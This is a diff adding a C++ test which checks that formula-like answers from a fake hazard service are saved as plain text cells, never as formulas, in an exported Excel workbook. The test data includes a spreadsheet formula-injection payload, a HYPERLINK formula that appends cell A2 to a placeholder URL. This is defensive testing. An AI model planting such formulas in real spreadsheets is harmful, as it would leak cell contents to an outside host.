@@ -557,6 +557,35 @@ TEST_F(ListWindowTest, OpensAWorkbookAndSavesItAsXlsxWithItsSources) {
     EXPECT_EQ(list.readAll(), input);
 }
 
+// A service that answers formulas in every field: the saved workbook holds only text and number
+// cells, never a formula, whatever a cell begins with.
+TEST_F(ListWindowTest, NoServiceAnswerBecomesAFormulaInTheWorkbook) {
+    FakeHazardService service;
+    service.SetHandler([](const RecordedRequest&) {
+        std::vector<std::pair<std::string, std::string>> properties;
+        for (const char* name :
+             {"ARV", "AVS", "JCODE", "T30_I45_PS", "T30_I50_PS", "T30_I55_PS", "T30_I60_PS"})
+            properties.emplace_back(name, "=1+1");
+        properties.emplace_back("JNAME", "=HYPERLINK(\"http://example.invalid/?\"&A2,\"x\")");
+        return FakeReply::Ok(TestSupport::MeshInfoGeoJson(properties, {35, 139, 36, 140}));
+    });
+    const QString path = FDir.filePath(QStringLiteral("sites.xlsx"));
+    ASSERT_NO_FATAL_FAILURE(WriteWorkbook(path));
+    ListWindow::Window window;
+    ASSERT_NO_FATAL_FAILURE(FetchAll(window, path, service));
+    const QString saved = FDir.filePath(QStringLiteral("hostile.xlsx"));
+    QString error;
+    ASSERT_TRUE(window.SaveTo(saved, error)) << error.toStdString();
+    const char* script = R"(
+import sys, openpyxl
+book = openpyxl.load_workbook(sys.argv[1])
+cells = [c for s in book.worksheets for row in s.iter_rows() for c in row if c.value is not None]
+print(sorted({c.data_type for c in cells}))
+print(any(isinstance(c.value, str) and c.value.startswith('=HYPERLINK') for c in cells))
+)";
+    EXPECT_EQ(RunPython(script, {saved}).toStdString(), "['n', 's']\nTrue\n");
+}
+
 TEST_F(ListWindowTest, ExportsEverySiteForQgisAndGoogleEarth) {
     FakeHazardService service;
     service.SetHandler(Answering());
